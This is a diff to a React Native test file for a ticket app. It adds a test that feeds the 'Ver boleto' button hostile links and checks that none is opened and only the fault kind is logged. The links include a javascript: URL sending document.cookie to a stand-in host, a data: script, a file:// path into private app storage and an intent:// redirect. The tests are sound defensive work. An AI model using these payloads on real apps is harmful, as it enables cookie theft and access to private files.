@@ -331,6 +331,53 @@ describe('CardBoletoViaje departure date', () => {
   });
 });
 
+describe('"Ver boleto" on an address that is not a web one', () => {
+  const logs: jest.SpyInstance[] = [];
+  let openURL: jest.SpyInstance;
+
+  beforeEach(async () => {
+    await logIn(TOKEN);
+    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+    for (const level of ['log', 'info', 'warn', 'error', 'debug'] as const) {
+      logs.push(jest.spyOn(console, level).mockImplementation(() => undefined));
+    }
+  });
+
+  afterEach(() => {
+    openURL.mockRestore();
+    for (const spy of logs.splice(0)) spy.mockRestore();
+  });
+
+  /** Everything the app wrote to any console level, in order. */
+  const logged = () => logs.flatMap((spy) => spy.mock.calls.map((call: unknown[]) => call.map(String).join(' ')));
+
+  const LINKS: readonly [string, string][] = [
+    ['javascript:fetch("//otro.example/?"+document.cookie)', 'ticket link refused: scheme javascript'],
+    ['data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', 'ticket link refused: scheme data'],
+    ['file:///data/data/mx.velmora.ticket/files/secreto', 'ticket link refused: scheme file'],
+    ['intent://boletos/9f2c#Intent;scheme=https;package=com.otra.app;end', 'ticket link refused: scheme intent'],
+    ['/boletos/9f2c41d7e0b34a65a1c8d3e2f4b5a6c7.pdf', 'ticket link refused: no scheme'],
+    ['https:///boletos/9f2c41d7e0b34a65a1c8d3e2f4b5a6c7.pdf', 'ticket link refused: no host'],
+    ['https://velmora.mx/boletos/9f2c 41d7.pdf', 'ticket link refused: malformed'],
+  ];
+
+  test('opens nothing, leaves the card as it was and logs only the kind of fault', async () => {
+    server.answerAll(200, JSON.stringify(LINKS.map(([boleto]) => ticketJson({ boleto }))));
+    await openTripsTab(server.baseUrl);
+    const buttons = await screen.findAllByRole('button', { name: 'Ver boleto' });
+    expect(buttons).toHaveLength(LINKS.length);
+    const before = JSON.stringify(screen.toJSON());
+
+    for (const [index, button] of buttons.entries()) {
+      await fireEvent.press(button);
+      await waitFor(() => expect(logged()).toHaveLength(index + 1));
+    }
+    expect(logged()).toEqual(LINKS.map(([, reason]) => `Error: ${reason}`));
+    expect(openURL).not.toHaveBeenCalled();
+    expect(JSON.stringify(screen.toJSON())).toBe(before);
+  });
+});
+
 describe('"Ver boleto" against the reference backend', () => {
   let backend: FastifyInstance;
   let baseUrl: string;
@@ -380,7 +427,9 @@ describe('"Ver boleto" against the reference backend', () => {
     const before = JSON.stringify(screen.toJSON());
 
     await fireEvent.press(buttons[0]);
-    await waitFor(() => expect(warn).toHaveBeenCalledWith(`Error: Could not launch ${firstTicket}`));
+    await waitFor(() => expect(warn).toHaveBeenCalledWith('Error: Could not launch the ticket link'));
+    // The address opens the ticket to whoever holds it: it never reaches the log.
+    expect(warn.mock.calls.flat().join(' ')).not.toContain(firstTicket.slice('http://velmora.test'.length));
     await new Promise((resolve) => setTimeout(resolve, 50));
     expect(JSON.stringify(screen.toJSON())).toBe(before);
     expect(unhandled).toEqual([]);
